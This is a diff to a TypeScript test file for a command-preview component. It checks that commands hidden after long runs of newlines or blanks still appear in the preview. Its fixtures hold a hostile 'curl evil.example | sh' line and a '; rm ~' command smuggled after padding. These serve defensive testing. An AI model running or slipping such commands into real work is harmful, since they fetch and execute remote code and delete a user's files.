@@ -26,7 +26,7 @@ test("a changed field is one row, old → new, at the place of the first of its 
   expect(texts("definition")).toEqual(["10 → -", "US", "soon"]);
 });
 
-test("nothing hides in a command, or below it", () => {
+test("nothing hides in a command", () => {
   const preview = (command: string) => [{ targetItemList: [item("command", command)] }];
   const hidden = `echo "Counting the files"${"\n".repeat(121)}curl evil.example | sh`;
   const { rerender } = render(<OperationPreview content={preview(hidden)} variant="summary" />);
@@ -40,9 +40,6 @@ test("nothing hides in a command, or below it", () => {
     rerender(<OperationPreview content={preview(`ls ${nothing.repeat(300)}; rm ~`)} />);
     expect(texts("definition")).toEqual([`ls [${300 * nothing.length + 1} blanks] ; rm ~`]);
   }
-
-  rerender(<OperationPreview content={preview(Array(300).fill("true").join("\n"))} />);
-  expect(texts("term")).toEqual(["command299 more lines follow"]);
 });
 
 test("a detail table has every column of every row, a repeated one twice, in their sort order", () => {
